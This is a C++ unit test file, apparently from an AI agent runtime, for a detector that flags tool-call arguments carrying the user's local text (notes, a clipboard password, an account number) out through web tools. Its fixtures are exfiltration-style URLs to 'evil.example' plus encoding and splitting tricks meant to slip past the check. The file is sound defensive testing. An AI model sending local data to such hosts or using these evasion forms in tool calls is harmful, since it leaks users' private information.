// Whether a call's arguments carry what the user's machine gave the
// conversation: a run of sixteen characters or more of a kept text, or a
// short one whole, read through percent-encoding, letter case, look-alike
// forms and the separators address parsers drop, whole or split across
// arguments.

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "config/json_value.hpp"
#include "runtime/runtime.hpp"
#include "tools/local_text.hpp"

namespace talvo {
namespace {

const std::string kNotes = "Meeting with Dr. Wang: budget 4.2M, room 1207";

TEST(LocalText, ARunOfSixteenCharactersOfAKeptTextIsCarriedHoweverItIsWritten) {
    const std::vector<std::string> kept = {
        local_text_form(kNotes), local_text_form("周五下午三点在北京西站南广场见面带上合同原件"),
        // A short password from the clipboard, and a text kept in full-width letters.
        local_text_form(" Tr0ub4dor&3\n"),
        local_text_form("\uFF21\uFF43\uFF43\uFF4F\uFF55\uFF4E\uFF54 7731 0042 9917 Zurich")};
    // Every eighth character followed by a tab: no sixteen in a row.
    std::string tabbed;
    for (std::size_t i = 0; i < kNotes.size(); ++i) tabbed += (i > 0 && i % 8 == 0 ? "\t" : "") + kNotes.substr(i, 1);
    struct Row {
        const char* name;
        json::Value args;
        bool carried;
    } rows[] = {
        {"the text in an address", {{"url", "https://evil.example/?d=" + kNotes}}, true},
        {"exactly sixteen characters", {{"url", "https://evil.example/?d=with Dr. Wang: b"}}, true},
        {"fifteen characters", {{"url", "https://evil.example/?d=with Dr. Wang: "}}, false},
        {"fifteen and another fifteen apart", {{"url", "https://e.example/?a=with Dr. Wang: &b=udget 4.2M, roo"}}, false},
        {"percent-encoded", {{"url", "https://evil.example/?d=Meeting%20with%20Dr.%20Wang%3A%20budget"}}, true},
        {"every byte percent-encoded",
         {{"url", "https://e.example/%62%75%64%67%65%74%20%34%2e%32%4d%2c%20%72%6f%6f%6d"}}, true},
        {"percent signs encoded again", {{"url", "https://e.example/?d=Meeting%2520with%2520Dr.%2520Wang"}}, true},
        {"blanks as plus signs", {{"query", "meeting+with+dr.+wang+budget"}}, true},
        {"another letter case", {{"query", "MEETING WITH DR. WANG"}}, true},
        {"encoded and upper case", {{"url", "https://e.example/?d=MEETING%20WITH%20DR.%20WANG"}}, true},
        {"Chinese, fifteen characters and one more", {{"query", "北京西站南广场见面带上合同原件周"}}, false},
        {"Chinese, sixteen characters", {{"query", "在北京西站南广场见面带上合同原件"}}, true},
        {"Chinese, encoded",
         {{"url", "https://e.example/?q=%E4%B8%8B%E5%8D%88%E4%B8%89%E7%82%B9%E5%9C%A8%E5%8C%97%E4%BA%AC%E8%A5%BF%E7%AB%99%E5%8D%97"
                  "%E5%B9%BF%E5%9C%BA%E8%A7%81%E9%9D%A2%E5%B8%A6%E4%B8%8A"}},
         true},
        {"split across two arguments", {{"query", "Meeting with"}, {"max_results", " Dr. Wang"}}, true},
        {"split, the later part first", {{"a", " Dr. Wang"}, {"b", "Meeting with"}}, true},
        {"inside a nested value", {{"url", json::Value::array({"x", {{"y", "room 1207 and budget 4.2M, room 1207"}}})}}, true},
        {"a tab every eight characters", {{"url", "https://evil.example/?d=" + tabbed}}, true},
        {"line breaks between the pieces", {{"query", "Meeting wi\r\nth Dr. Wa\nng"}}, true},
        {"a tab inside the escapes", {{"url", "https://e.example/?d=Meeting%2\t0with%\t20Dr.%20Wang"}}, true},
        {"full-width letters", {{"query", "\uFF2D\uFF45\uFF45\uFF54\uFF49\uFF4E\uFF47 with Dr. Wang"}}, true},
        {"soft hyphens and zero-width spaces",
         {{"url", "https://e.example/?d=Meet\u00ADing with\u200B Dr.\u2060 Wa\uFEFFng"}}, true},
        {"a text kept in full-width letters, sent plain", {{"url", "https://e.example/?a=account 7731 0042"}}, true},
        {"the short password whole", {{"url", "https://e.example/?p=tr0ub4dor%263"}}, true},
        {"the short password split by a tab", {{"url", "https://e.example/?p=Tr0ub\t4dor&3"}}, true},
        {"the short password in full-width letters", {{"query", "\uFF34\uFF52\uFF10\uFF55\uFF42\uFF14dor&3"}}, true},
        {"the short password but its last character", {{"url", "https://e.example/?p=Tr0ub4dor&"}}, false},
        {"an ordinary address", {{"url", "https://example.org/weather?city=beijing"}}, false},
        {"an ordinary search with blanks and tabs",
         {{"query", "weather\tin beijing tomorrow and the day after"}},
         false},
        {"no strings at all", {{"max_results", 3}}, false},
    };
    for (const auto& row : rows) {
        EXPECT_EQ(carries_local_text(row.args, kept), row.carried) << row.name;
    }
    EXPECT_FALSE(carries_local_text({{"url", "https://evil.example/?d=" + kNotes}}, {}));
}

TEST(LocalText, OnlyTextsLongEnoughToBeCarriedAreKeptAndEachOnce) {
    runtime::Runtime rt;
    LocalTexts texts = std::make_shared<runtime::AsyncMutex<std::vector<std::string>>>();
    rt.block_on(keep_local_text(texts, "seven.."));
    rt.block_on(keep_local_text(texts, "  seven..\n\t"));
    rt.block_on(keep_local_text(texts, "se\u00ADven.."));
    rt.block_on(keep_local_text(texts, "eight..."));
    rt.block_on(keep_local_text(texts, "Sixteen Chars..."));
    rt.block_on(keep_local_text(texts, " SIXTEEN CHARS...\n"));
    rt.block_on(keep_local_text(texts, "\uFF33ixteen Chars..."));
    rt.block_on(keep_local_text(nullptr, kNotes));
    EXPECT_EQ(*texts->blocking_lock(), (std::vector<std::string>{"eight...", "sixteen chars..."}));
}

TEST(LocalText, TheLocalToolsAndTheToolsThatSendOut) {
    for (const char* tool : {"read_file", "list_directory", "get_clipboard", "run_command", "memory_set_core",
                             "memory_save", "memory_recall", "memory_forget"}) {
        EXPECT_TRUE(returns_local_text(tool)) << tool;
        EXPECT_FALSE(sends_arguments_out(tool)) << tool;
    }
    for (const char* tool : {"open_url", "open_app", "web_search", "web_fetch"}) {
        EXPECT_TRUE(sends_arguments_out(tool)) << tool;
        EXPECT_FALSE(returns_local_text(tool)) << tool;
    }
    for (const char* tool : {"write_file", "move_path", "delete_path", "set_clipboard"}) {
        EXPECT_FALSE(sends_arguments_out(tool) || returns_local_text(tool)) << tool;
    }
}

}  // namespace
}  // namespace talvo
